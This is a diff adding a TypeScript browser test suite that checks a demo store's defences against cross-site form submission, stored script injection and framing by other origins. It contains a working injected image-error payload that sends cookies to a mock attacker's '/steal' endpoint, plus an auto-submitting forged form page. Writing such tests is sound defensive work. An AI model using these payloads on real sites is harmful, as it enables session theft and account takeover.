@@ -1,0 +1,150 @@
+// The store's defences as Chromium meets them: a page of another site or port
+// that submits a form to the store in the shopper's name, store HTML that
+// tries to read the web build's session, framing by another origin, and the
+// app with the store's wheel in its frame under the content policy.
+import assert from 'node:assert/strict';
+import { mkdtempSync, rmSync } from 'node:fs';
+import { createServer, type Server } from 'node:http';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { DatabaseSync } from 'node:sqlite';
+import { after, before, test } from 'node:test';
+
+import { DEMO_SIGN_IN, freePort, openBrowser, serve, type Served, type Session } from './lib/browser.ts';
+import { addToBagText, callStore, signInDemoCustomer, startApp, StoreRequests } from './lib/appPage.ts';
+
+let server: Served;
+let session: Session;
+let dataDir: string;
+let db: DatabaseSync;
+
+/** A site of an attacker on another port: it serves the pages it is given and notes every request. */
+const attacker = { port: 0, pages: new Map<string, string>(), requests: [] as string[], server: null as Server | null };
+/** Console lines of the page and its frames, over all tests. */
+const consoleLines: string[] = [];
+
+before(async () => {
+  dataDir = mkdtempSync(join(tmpdir(), 'store-trust-'));
+  server = await serve('demo-store/main.ts', [], { DEMO_STORE_DB: join(dataDir, 'store.db'), DEMO_STORE_SPIN_WIN: '0' });
+  db = new DatabaseSync(join(dataDir, 'store.db'));
+  db.exec('PRAGMA busy_timeout = 5000');
+  attacker.port = await freePort();
+  attacker.server = createServer((req, res) => {
+    attacker.requests.push(req.url ?? '');
+    const page = attacker.pages.get((req.url ?? '').split('?')[0]);
+    res.writeHead(page === undefined ? 404 : 200, { 'content-type': 'text/html; charset=utf-8' }).end(page ?? '');
+  });
+  await new Promise<void>((resolve) => attacker.server?.listen(attacker.port, resolve));
+  session = await openBrowser();
+  session.page.on('console', (m) => consoleLines.push(m.text()));
+});
+
+after(async () => {
+  await session?.close();
+  await new Promise((resolve) => attacker.server?.close(resolve));
+  db?.close();
+  await server?.stop();
+  rmSync(dataDir, { recursive: true, force: true });
+});
+
+const operationUrl = (operation: string) => `${server.url}index.php?route=webservices/api&method=${operation}&version=1.8&iso_code=tr-tr&id_currency=TRY`;
+
+/** A page that posts a form to the store as soon as it loads. */
+function autoSubmit(action: string, fields: Record<string, string>): string {
+  const inputs = Object.entries(fields).map(([name, value]) => `<input type="hidden" name="${name}" value="${value}">`).join('');
+  return `<!doctype html><body><form id="f" method="post" action="${action}">${inputs}</form><script>document.getElementById('f').submit();</script></body>`;
+}
+
+/** The demo customer signed in in the web app, its session in the app's cookies. */
+async function signedInApp(): Promise<string> {
+  const { sessionId, preferences } = await signInDemoCustomer(server);
+  await startApp(session, server, { preferences });
+  const cookies = await session.context.cookies(server.url);
+  const own = cookies.find((c) => c.name === 'OCSESSID');
+  assert.equal(own?.value, sessionId);
+  // Kept to the store's own site.
+  assert.deepEqual([own?.sameSite, own?.secure], ['Strict', false]);
+  return sessionId;
+}
+
+test('a page of another port or site that submits a form to the store gets no use of the shopper’s session', async () => {
+  await signedInApp();
+  const { page } = session;
+  for (const [site, host] of [['another port of the same host', 'localhost'], ['another site', '127.0.0.1']] as const) {
+    const device = `attacker-device-${host}`;
+    attacker.pages.set('/bind', autoSubmit(operationUrl('appMapEmailWithUUID'), { email_id: DEMO_SIGN_IN.email, unique_id: device, status: '1' }));
+    await page.goto(`http://${host}:${attacker.port}/bind`);
+    await page.waitForURL(/method=appMapEmailWithUUID/);
+    const answer = JSON.parse((await page.locator('body').innerText()).trim()) as { status: string; message: string };
+    assert.equal(answer.status, 'error', site);
+    // The fingerprint id the attacker chose hands out no session of the shopper.
+    const login = await callStore(server, 'appLoginViaEmail', { unique_id: device, email_id: DEMO_SIGN_IN.email });
+    assert.deepEqual([site, login.status, login.session_data], [site, 'error', '']);
+  }
+  assert.equal((db.prepare('SELECT COUNT(*) AS n FROM device_logins').get() as { n: number }).n, 0);
+});
+
+test('store HTML on the app’s origin reads nothing: its handlers are gone, and other origins cannot frame the store', async () => {
+  await signedInApp();
+  const { page } = session;
+  const steal = `http://localhost:${attacker.port}/steal`;
+  db.prepare('UPDATE products SET description_tr = ? WHERE id = 30').run(
+    `<p>Harika <b>ürün</b></p><img src="x" onerror="new Image().src='${steal}?'+encodeURIComponent(document.cookie+localStorage.length)">`,
+  );
+  attacker.requests.length = 0;
+  await page.goto(`${server.url}index.php?route=product/product&product_id=30`);
+  await page.getByText('Harika').waitFor();
+  await page.waitForTimeout(500);
+  assert.deepEqual(attacker.requests, []);
+  assert.equal(await page.locator('img[onerror]').count(), 0);
+
+  attacker.pages.set('/frame', `<!doctype html><body><iframe id="shop" src="${server.url}"></iframe></body>`);
+  await page.goto(`http://localhost:${attacker.port}/frame`);
+  await page.waitForTimeout(1000);
+  const framed = page.frames().find((f) => f !== page.mainFrame());
+  assert.ok(framed);
+  assert.equal(await framed.locator('#root').count(), 0, 'the app must not render inside another origin’s frame');
+  assert.ok(consoleLines.some((l) => l.includes('frame-ancestors')));
+});
+
+test('a first visit spins the wheel under the content policy, and the app takes the session its prize serves', async () => {
+  const spinServer = await serve('demo-store/main.ts', [], { DEMO_STORE_SPIN_WIN: '1' });
+  const fresh = await openBrowser();
+  try {
+    const lines: string[] = [];
+    fresh.page.on('console', (m) => lines.push(m.text()));
+    const requests = new StoreRequests(fresh.page);
+    await startApp(fresh, spinServer, undefined, 'spin-win-page');
+    const wheel = fresh.page.frameLocator('[data-testid="spin-win-web-view"]');
+    const turn = fresh.page.waitForResponse((r) => new URL(r.url()).searchParams.get('route') === 'webservices/spin');
+    await wheel.locator('#spin').click();
+    const answer = (await (await turn).json()) as { segment: number; code: string; session_data: string };
+    assert.ok(answer.segment >= 0, 'a first visit may spin');
+    assert.match(answer.session_data, /^[a-f0-9]{32}$/);
+    await wheel.locator('#result').filter({ hasText: /\S/ }).waitFor({ timeout: 10_000 });
+    await fresh.page.getByTestId('spin-win-back').click();
+    await fresh.page.getByTestId('home-list').waitFor();
+    // The app's next request carries the session the wheel made.
+    await fresh.page.getByTestId('tab-bag').click();
+    await fresh.page.waitForTimeout(1000);
+    const bagRequests = requests.of('appGetCartDetails');
+    assert.ok(bagRequests.length > 0);
+    assert.equal(bagRequests[bagRequests.length - 1].fields.get('session_data'), answer.session_data);
+    if (answer.code !== '') {
+      // The prize serves that bag, once it holds enough (both stores hold the same seeded catalogue).
+      const dear = db.prepare(
+        `SELECT p.id FROM products p WHERE p.quantity > 5 AND COALESCE(p.special, p.price) >= 40000
+         AND NOT EXISTS (SELECT 1 FROM options o WHERE o.product_id = p.id) ORDER BY p.id LIMIT 1`,
+      ).get() as { id: number };
+      const added = await callStore(spinServer, 'appAddToCart', { session_data: answer.session_data, cart_products: addToBagText(String(dear.id), 1) });
+      assert.equal(added.session_data, answer.session_data);
+      const applied = await callStore(spinServer, 'appApplyVoucher', { session_data: answer.session_data, user_type: '', request_type: 'add_voucher', voucher: answer.code });
+      assert.equal(applied.status, 'success', String(applied.message));
+    }
+    const refused = lines.filter((l) => /Content Security Policy|Refused to/.test(l));
+    assert.deepEqual(refused, []);
+  } finally {
+    await fresh.close();
+    await spinServer.stop();
+  }
+});
